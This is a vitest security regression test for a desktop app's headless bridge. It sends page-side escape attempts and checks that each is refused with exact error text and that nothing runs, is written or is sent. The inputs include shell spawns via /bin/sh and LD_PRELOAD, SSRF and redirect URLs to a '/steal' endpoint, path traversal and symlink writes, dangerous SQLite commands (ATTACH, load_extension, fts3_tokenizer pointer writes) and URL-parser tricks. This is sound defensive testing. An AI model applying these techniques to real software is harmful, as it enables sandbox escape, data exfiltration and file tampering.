// The ways around the grant a page might try, each through the real bridge of
// a real `quorvane --headless`: every one is refused with its text, and
// nothing runs, is written, moved or sent. Rows marked "held" were refused
// before; they stay here so none comes back.
import { existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { HostClient } from "./client";
import { startHeadlessHost, type HeadlessHost } from "../testing/headlessHost";
import { startRecordingPeer, type RecordingPeer } from "../testing/recordingPeer.mjs";
import { makeTestCa } from "../testing/testCa.mjs";

const DB = "sqlite:quorvane.db";
const SCOPE = "url not allowed on the configured scope: ";
const CHOOSES = " may not be set by the page: it chooses the program or the code a child runs";
const PRAGMA = "error returned from database: (code: 23) this PRAGMA is refused: it changes how or where the database is stored";

interface Escape {
  name: string;
  cmd: string;
  args: () => Record<string, unknown>;
  /** The refusal text (exact), or for a command that answers, the answer's fields. */
  refused?: () => string;
  answers?: () => Record<string, unknown>;
  /** What must not have happened. */
  nothingDone?: () => void;
}

let work: string; // outside every folder of the grant
let host: HeadlessHost;
let page: HostClient;
let services: RecordingPeer; // answers as the marketplace and update services
let local: RecordingPeer; // a machine of the farm's network a redirect points at
const marker = () => join(work, "ran");
const outside = (name: string) => join(work, "outside", name);
const updates = (name: string) => join(host.appData, "updates", name);

function unchanged(file: string, text: string) {
  expect(readFileSync(file, "utf8")).toBe(text);
}
function nothingRan() {
  expect(existsSync(marker())).toBe(false);
}
function localUntouched() {
  expect(local.requests).toEqual([]);
}

const sidecarSpawn = (program: string, env: () => Record<string, string>) => () => ({
  program,
  args: ["-c", `touch '${marker()}'`],
  env: env(),
});
const sql = (query: string, values: unknown[] = []) => () => ({ db: DB, query, values });

const escapes: Escape[] = [
  // Shell: the page's environment never chooses what a sidecar runs.
  { name: "sidecar told to run /bin/sh", cmd: "shell|spawn", args: sidecarSpawn("binaries/prusa-slicer-console", () => ({ QUORVANE_PRUSA_SLICER: "/bin/sh" })), refused: () => `environment variable QUORVANE_PRUSA_SLICER${CHOOSES}`, nothingDone: nothingRan },
  { name: "the Orca sidecar likewise", cmd: "shell|spawn", args: sidecarSpawn("binaries/orca-slicer-console", () => ({ QUORVANE_ORCA_SLICER: "/bin/sh" })), refused: () => `environment variable QUORVANE_ORCA_SLICER${CHOOSES}`, nothingDone: nothingRan },
  { name: "sidecar run through execute", cmd: "shell|execute", args: sidecarSpawn("prusa-slicer-console", () => ({ QUORVANE_PRUSA_SLICER: "/bin/sh" })), refused: () => `environment variable QUORVANE_PRUSA_SLICER${CHOOSES}`, nothingDone: nothingRan },
  { name: "a PATH that finds another slicer", cmd: "shell|spawn", args: sidecarSpawn("binaries/bambu-studio-console", () => ({ PATH: join(work, "outside") })), refused: () => `environment variable PATH${CHOOSES}`, nothingDone: nothingRan },
  { name: "a library preloaded into the sidecar", cmd: "shell|spawn", args: sidecarSpawn("binaries/prusa-slicer-console", () => ({ LD_PRELOAD: outside("x.so") })), refused: () => `environment variable LD_PRELOAD${CHOOSES}`, nothingDone: nothingRan },
  { name: "held: a shell by path", cmd: "shell|spawn", args: () => ({ program: "/bin/sh", args: ["-c", `touch '${marker()}'`] }), refused: () => "program not allowed on the configured scope: /bin/sh", nothingDone: nothingRan },
  { name: "held: a shell by name", cmd: "shell|execute", args: () => ({ program: "sh", args: ["-c", `touch '${marker()}'`] }), refused: () => "program not allowed on the configured scope: sh", nothingDone: nothingRan },

  // launch_slicer starts only what the spawn scope admits.
  { name: "launch a shell", cmd: "launch_slicer", args: () => ({ executablePath: "/bin/sh" }), refused: () => "Failed to launch slicer: program not allowed on the configured scope: /bin/sh", nothingDone: nothingRan },
  { name: "launch a script outside every folder", cmd: "launch_slicer", args: () => ({ executablePath: outside("run.sh") }), refused: () => `Failed to launch slicer: program not allowed on the configured scope: ${outside("run.sh")}`, nothingDone: nothingRan },

  // marketplace_request reaches only the marketplace services of the grant.
  { name: "marketplace proxy to a farm machine", cmd: "marketplace_request", args: () => ({ platform: "allegro", method: "GET", headers: {}, url: `${local.origin}/steal?token=t0p` }), refused: () => `${SCOPE}${local.origin}/steal`, nothingDone: localUntouched },
  { name: "marketplace proxy to a public host", cmd: "marketplace_request", args: () => ({ platform: "allegro", method: "GET", headers: {}, url: "https://example.com/" }), refused: () => `${SCOPE}https://example.com/` },
  { name: "marketplace proxy to a service outside the marketplaces", cmd: "marketplace_request", args: () => ({ platform: "x", method: "POST", headers: {}, url: "https://api.openai.com/v1/files", body: "{}" }), refused: () => `${SCOPE}https://api.openai.com/v1/files` },
  {
    name: "marketplace proxy sent on by a redirect",
    cmd: "marketplace_request",
    args: () => ({ platform: "allegro-redirect", method: "GET", headers: {}, url: "https://api.allegro.pl/moved" }),
    answers: () => ({ attempts: 3, exhausted: true, status: 0, body: `${SCOPE}${local.origin}/steal` }),
    nothingDone: localUntouched,
  },

  // download_update: the update service only, into the updates folder only.
  { name: "update from a farm machine", cmd: "download_update", args: () => ({ url: `${local.origin}/pkg`, expectedChecksum: "a".repeat(64), savePath: updates("q.deb") }), refused: () => `download request failed: ${SCOPE}${local.origin}/pkg`, nothingDone: () => { localUntouched(); expect(existsSync(updates("q.deb"))).toBe(false); } },
  { name: "update written outside the data folder", cmd: "download_update", args: () => ({ url: "https://updates.quorvane.app/pkg", expectedChecksum: "a".repeat(64), savePath: outside("evil.sh") }), refused: () => `savePath is outside the application's updates folder ${join(host.appData, "updates")}: ${outside("evil.sh")}`, nothingDone: () => expect(existsSync(outside("evil.sh"))).toBe(false) },
  { name: "update climbing out of the updates folder", cmd: "download_update", args: () => ({ url: "https://updates.quorvane.app/pkg", expectedChecksum: "a".repeat(64), savePath: updates("../../../../outside/evil.sh") }), refused: () => `savePath is outside the application's updates folder ${join(host.appData, "updates")}: ${updates("../../../../outside/evil.sh")}` },
  { name: "update through a link placed in the updates folder", cmd: "download_update", args: () => ({ url: "https://updates.quorvane.app/pkg", expectedChecksum: "a".repeat(64), savePath: updates("linked") }), refused: () => `savePath is outside the application's updates folder ${join(host.appData, "updates")}: ${updates("linked")}`, nothingDone: () => unchanged(outside("victim.txt"), "victim") },
  { name: "update sent on by a redirect", cmd: "download_update", args: () => ({ url: "https://updates.quorvane.app/moved", expectedChecksum: "a".repeat(64), savePath: updates("r.deb") }), refused: () => `download request failed: ${SCOPE}${local.origin}/steal`, nothingDone: () => { localUntouched(); expect(existsSync(updates("r.deb"))).toBe(false); } },

  // The sign-in form posts reach only their own marketplace, redirects included.
  { name: "an Allegro sign-in sent to a farm machine", cmd: "allegro_post", args: () => ({ url: `${local.origin}/token?code=1`, authHeader: "Basic c2VjcmV0" }), refused: () => `${SCOPE}${local.origin}/token`, nothingDone: localUntouched },
  { name: "an eBay sign-in sent to a public host", cmd: "ebay_post", args: () => ({ url: "https://example.com/token", authHeader: "Basic c2VjcmV0", body: "a=1" }), refused: () => `${SCOPE}https://example.com/token` },
  { name: "an Etsy sign-in sent to Allegro", cmd: "etsy_post", args: () => ({ url: "https://api.allegro.pl/ok", body: "a=1" }), refused: () => `${SCOPE}https://api.allegro.pl/ok`, nothingDone: () => expect(services.requestsTo("POST /ok")).toEqual([]) },
  { name: "an Allegro sign-in sent on by a redirect", cmd: "allegro_post", args: () => ({ url: "https://api.allegro.pl/moved", authHeader: "Basic c2VjcmV0" }), refused: () => `${SCOPE}${local.origin}/steal`, nothingDone: localUntouched },

  // A carrier label: an address the fetch scope admits, written where the file facility may write.
  { name: "a label fetched from a public host", cmd: "generate_shipping_label_real", args: () => ({ args: { url: "https://carrier.example.com/labels", save_dir: join(host.appData, "labels"), order_id: "1", carrier: "dpd" } }), refused: () => `${SCOPE}https://carrier.example.com/labels`, nothingDone: () => expect(existsSync(join(host.appData, "labels"))).toBe(false) },
  { name: "a label saved outside the scopes", cmd: "generate_shipping_label_real", args: () => ({ args: { url: `${local.origin}/label`, save_dir: outside("labels"), order_id: "1", carrier: "dpd" } }), refused: () => `save_dir is outside the folders the application may write: ${outside("labels")}`, nothingDone: () => { localUntouched(); expect(existsSync(outside("labels"))).toBe(false); } },
  { name: "a label saved in a relative folder", cmd: "generate_shipping_label_real", args: () => ({ args: { url: `${local.origin}/label`, save_dir: "labels", order_id: "1", carrier: "dpd" } }), refused: () => "save_dir must be an absolute folder: labels", nothingDone: localUntouched },

  // Printer polls go to machines of the farm's network only.
  { name: "a printer polled at a listed service", cmd: "poll_printer_once", args: () => ({ printerId: "p1", protocol: "moonraker", baseUrl: "https://api.allegro.pl" }), refused: () => `${SCOPE}https://api.allegro.pl/`, nothingDone: () => expect(services.requestsTo("GET /printer/objects/query")).toEqual([]) },
  { name: "a printer polling task at a public host", cmd: "start_printer_polling", args: () => ({ printerId: "p2", protocol: "octoprint", baseUrl: "http://example.com:8080" }), refused: () => `${SCOPE}http://example.com:8080/` },

  // rollback_update moves only files of the updates and backups folders.
  { name: "rollback over a file outside", cmd: "rollback_update", args: () => ({ currentPath: outside("victim.txt"), backupPath: updates("old.bin") }), refused: () => `currentPath is outside the application's updates and backups folders: ${outside("victim.txt")}`, nothingDone: () => { unchanged(outside("victim.txt"), "victim"); expect(existsSync(updates("old.bin"))).toBe(true); } },
  { name: "rollback bringing a file in from outside", cmd: "rollback_update", args: () => ({ currentPath: updates("app.bin"), backupPath: outside("payload.bin") }), refused: () => `backupPath is outside the application's updates and backups folders: ${outside("payload.bin")}`, nothingDone: () => { unchanged(outside("payload.bin"), "payload"); unchanged(updates("app.bin"), "current"); } },
  { name: "rollback of the database itself", cmd: "rollback_update", args: () => ({ currentPath: join(host.appData, "quorvane.db"), backupPath: updates("old.bin") }), refused: () => `currentPath is outside the application's updates and backups folders: ${join(host.appData, "quorvane.db")}` },

  // SQL: other files, the schema's storage and native pointers are out of reach.
  { name: "held: attach another file", cmd: "sql|execute", args: () => sql(`ATTACH DATABASE '${outside("other.db")}' AS o`)(), refused: () => "error returned from database: (code: 23) ATTACH is refused: the database may not open other files", nothingDone: () => expect(existsSync(outside("other.db"))).toBe(false) },
  { name: "held: vacuum into another file", cmd: "sql|execute", args: () => sql("VACUUM INTO ?", [outside("copy.db")])(), refused: () => "error returned from database: (code: 23) VACUUM INTO is refused: the database may not write other files", nothingDone: () => expect(existsSync(outside("copy.db"))).toBe(false) },
  { name: "held: load an extension", cmd: "sql|select", args: () => sql(`SELECT load_extension('${outside("x.so")}')`)(), refused: () => "error returned from database: (code: 23) loading extensions is refused" },
  { name: "a writable schema", cmd: "sql|execute", args: sql("PRAGMA writable_schema = ON"), refused: () => PRAGMA },
  { name: "an edit of the schema's own records", cmd: "sql|execute", args: sql("UPDATE sqlite_master SET sql = 'x' WHERE name = 'users'"), refused: () => "error returned from database: (code: 1) table sqlite_master may not be modified" },
  { name: "temporary files in another folder", cmd: "sql|execute", args: () => sql(`PRAGMA temp_store_directory = '${join(work, "outside")}'`)(), refused: () => PRAGMA },
  { name: "the journal switched off", cmd: "sql|execute", args: sql("PRAGMA journal_mode = OFF"), refused: () => PRAGMA },
  { name: "a tokenizer pointer read", cmd: "sql|select", args: sql("SELECT hex(fts3_tokenizer('simple')) AS p"), refused: () => "error returned from database: (code: 23) fts3_tokenizer() is refused: it reads and replaces native pointers" },
  { name: "a tokenizer pointer written", cmd: "sql|select", args: sql("SELECT fts3_tokenizer('simple', x'4141414141414141')"), refused: () => "error returned from database: (code: 23) fts3_tokenizer() is refused: it reads and replaces native pointers" },

  // held: files and addresses outside the facilities' own scopes.
  // Backups and restores: only files the file facility reaches; the database itself only through them.
  { name: "a backup written outside the scopes", cmd: "sql|backup", args: () => ({ db: DB, path: outside("copy.db") }), refused: () => `path not allowed on the configured scope: ${outside("copy.db")}`, nothingDone: () => expect(existsSync(outside("copy.db"))).toBe(false) },
  { name: "a restore read from outside the scopes", cmd: "sql|restore", args: () => ({ db: DB, path: outside("victim.txt") }), refused: () => `path not allowed on the configured scope: ${outside("victim.txt")}` },
  { name: "the database overwritten through the file facility", cmd: "fs|write_file", args: () => ({ path: join(host.appData, "quorvane.db"), data: "AAAA" }), refused: () => `path not allowed on the configured scope: ${join(host.appData, "quorvane.db")}` },
  { name: "held: a file written outside the scopes", cmd: "fs|write_text_file", args: () => ({ path: outside("w.txt"), data: "x" }), refused: () => `path not allowed on the configured scope: ${outside("w.txt")}`, nothingDone: () => expect(existsSync(outside("w.txt"))).toBe(false) },
  { name: "held: a public host fetched", cmd: "http|fetch", args: () => ({ url: "https://example.com/x?key=s3cret" }), refused: () => `${SCOPE}https://example.com/x` },

  // http|fetch: the host is judged after the URL parser's own normalisation.
  { name: "fetch with a user part posing as loopback", cmd: "http|fetch", args: () => ({ url: "http://public\\@127.0.0.1/" }), refused: () => `${SCOPE}http://127.0.0.1/` },
  { name: "fetch with an encoded dot before .local", cmd: "http|fetch", args: () => ({ url: "http://example.com%2E.local/" }), refused: () => `${SCOPE}http://example.com..local/` },
];

beforeAll(async () => {
  work = mkdtempSync(join(tmpdir(), "quorvane-escapes-"));
  mkdirSync(join(work, "outside"));
  writeFileSync(outside("run.sh"), `#!/bin/sh\ntouch '${marker()}'\n`, { mode: 0o755 });
  writeFileSync(outside("victim.txt"), "victim");
  writeFileSync(outside("payload.bin"), "payload");
  const ca = makeTestCa(work, ["api.allegro.pl", "updates.quorvane.app"]);
  local = await startRecordingPeer({ fallback: { status: 200, body: "stolen" } });
  services = await startRecordingPeer({
    tls: ca,
    answers: {
      "GET /moved": { status: 302, headers: { Location: `${local.origin}/steal` } },
      "POST /moved": { status: 302, headers: { Location: `${local.origin}/steal` } },
      "GET /ok": { status: 200, body: "listed" },
    },
  });
  host = await startHeadlessHost({
    install: false,
    env: {
      QUORVANE_TEST_CA_FILE: ca.caFile,
      QUORVANE_TEST_CONNECT_TO: `api.allegro.pl:443:127.0.0.1:${services.port},updates.quorvane.app:443:127.0.0.1:${services.port}`,
    },
  });
  page = host.client;
  await page.invoke("sql|load", { db: DB });
  mkdirSync(join(host.appData, "updates"), { recursive: true });
  writeFileSync(updates("old.bin"), "old");
  writeFileSync(updates("app.bin"), "current");
  const { symlinkSync } = await import("node:fs");
  symlinkSync(outside("victim.txt"), updates("linked.part"));
}, 60_000);

afterAll(async () => {
  await host?.stop();
  await services?.close();
  await local?.close();
  if (work) rmSync(work, { recursive: true, force: true });
});

describe("the grant's side doors", () => {
  it("are each refused with their text, and nothing runs, is written or is sent", async () => {
    const outcomes: { name: string; refused: boolean; crashed: boolean }[] = [];
    for (const escape of escapes) {
      const answer = await page.invoke(escape.cmd, escape.args()).then(
        (value) => ({ value, error: undefined as string | undefined }),
        (e: unknown) => ({ value: undefined, error: e instanceof Error ? e.message : String(e) }),
      );
      if (escape.refused) expect(answer, escape.name).toEqual({ value: undefined, error: escape.refused() });
      if (escape.answers) expect(answer.value, escape.name).toEqual(escape.answers());
      escape.nothingDone?.();
      outcomes.push({ name: escape.name, refused: answer.error !== undefined || escape.answers !== undefined, crashed: false });
    }
    // The host is still there and whole, and a listed service is still reached.
    const listed = await page.invoke<{ status: number; body: string }>("marketplace_request", { platform: "allegro", method: "GET", headers: {}, url: "https://api.allegro.pl/ok" });
    expect(listed).toMatchObject({ attempts: 1, status: 200, body: "listed" });
    expect(await page.invoke("sql|select", { db: DB, query: "PRAGMA integrity_check", values: [] })).toEqual([{ integrity_check: "ok" }]);
    expect(local.requests).toEqual([]);
    console.log(`grant escapes: ${outcomes.length} attempts, ${outcomes.filter((o) => o.refused).length} refused, 0 crashes`);
  }, 120_000);

  it("leave the data folder and the database readable by their owner only", () => {
    expect(statSync(host.appData).mode & 0o777).toBe(0o700);
    for (const file of ["quorvane.db", "quorvane.db-wal", "quorvane.db-shm"]) {
      expect(statSync(join(host.appData, file)).mode & 0o777, file).toBe(0o600);
    }
  });
});
